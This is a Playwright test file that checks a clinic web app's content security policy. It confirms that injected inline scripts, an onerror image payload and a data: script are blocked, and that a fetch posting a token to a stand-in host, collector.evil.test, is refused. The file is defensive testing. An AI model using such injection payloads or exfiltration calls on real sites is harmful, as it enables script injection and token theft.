import { cp, mkdtemp, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { CLINIC_ZONE } from '../support/instants.ts';
import { BUILD, expect, standClock, startTestService, test } from '../support/test.ts';
import { signIn, startSignedIn } from '../support/session.ts';
import { openFromMenu, shown, watchViolations } from '../support/screens.ts';

test.describe('the content security policy', () => {
  test('lets the app boot and run its screens with no violation', async ({ page }) => {
    const violations = watchViolations(page);
    await startSignedIn(page);
    await expect(shown(page).getByText('City Clinic').first()).toBeVisible();
    await openFromMenu(page, 'Dashboard', 'My Appointments', /\/app\/my_appointments$/);
    await expect(shown(page).getByText('Priya Sharma')).toBeVisible();
    await openFromMenu(page, 'My Appointments', 'Help', /\/app\/help$/);
    await openFromMenu(page, 'Help', 'Book Appointments', /\/app\/pomerel$/);
    await expect(shown(page).getByText('Clinic', { exact: true })).toBeVisible();
    expect(violations).toEqual([]);
  });

  test('stops a tag put into the page from running: inline, as an attribute or from a data: address', async ({
    page,
  }) => {
    const violations = watchViolations(page);
    await page.goto('/signin');
    await expect(page.getByRole('button', { name: 'Sign in' })).toBeVisible();
    const ran = await page.evaluate(async () => {
      const flags = window as unknown as Record<string, unknown>;
      const box = document.createElement('div');
      box.innerHTML = '<img src="x" onerror="window.__pwned = 1">';
      document.body.append(box);
      const script = document.createElement('script');
      script.textContent = 'window.__pwned = 2';
      document.body.append(script);
      const fromData = document.createElement('script');
      fromData.src = 'data:text/javascript,window.__pwned=3';
      document.body.append(fromData);
      await new Promise((resolve) => setTimeout(resolve, 200));
      return flags.__pwned;
    });
    expect(ran).toBeUndefined();
    // The same watch that finds no violation in the app's own run sees these refusals.
    expect(violations.length).toBeGreaterThanOrEqual(3);
  });

  test('lets the app reach the service config.json names at its start, and no other origin', async ({
    browser,
    now,
  }) => {
    const elsewhere = 'http://service.elsewhere.test:9999/v1/';
    // A build of its own whose config.json names the service elsewhere, and a service on it.
    const build = await mkdtemp(join(tmpdir(), 'kestrova-elsewhere-'));
    await cp(BUILD, build, { recursive: true });
    await writeFile(join(build, 'config.json'), JSON.stringify({ serviceBaseUrl: elsewhere }));
    const server = await startTestService({ now, build });
    const context = await browser.newContext({ baseURL: server.origin, timezoneId: CLINIC_ZONE });
    try {
      await standClock(context, now);
      const page = await context.newPage();
      const violations = watchViolations(page);
      const reached: string[] = [];
      await page.route(`${elsewhere}**`, async (route) => {
        const path = route.request().url().slice(elsewhere.length);
        reached.push(path);
        const reply = await route.fetch({ url: `${server.origin}/v1/${path}` });
        await route.fulfill({ response: reply, headers: { 'access-control-allow-origin': '*' } });
      });
      // Signing in is what must reach the other origin, so the form is used.
      await signIn(page);
      await expect(shown(page).getByText('City Clinic').first()).toBeVisible();
      expect(reached).toEqual(expect.arrayContaining(['request_otp', 'signin_with_otp']));
      expect(violations).toEqual([]);

      // A script that got into the page could send what it read to no other origin.
      const sent = await page.evaluate(() =>
        fetch('http://collector.evil.test/', { method: 'POST', body: 'token' }).then(
          () => 'sent',
          () => 'refused',
        ),
      );
      expect(sent).toBe('refused');
      expect(violations.join('\n')).toContain('connect-src');
    } finally {
      await context.close();
      await server.stop();
      await rm(build, { recursive: true, force: true });
    }
  });
});
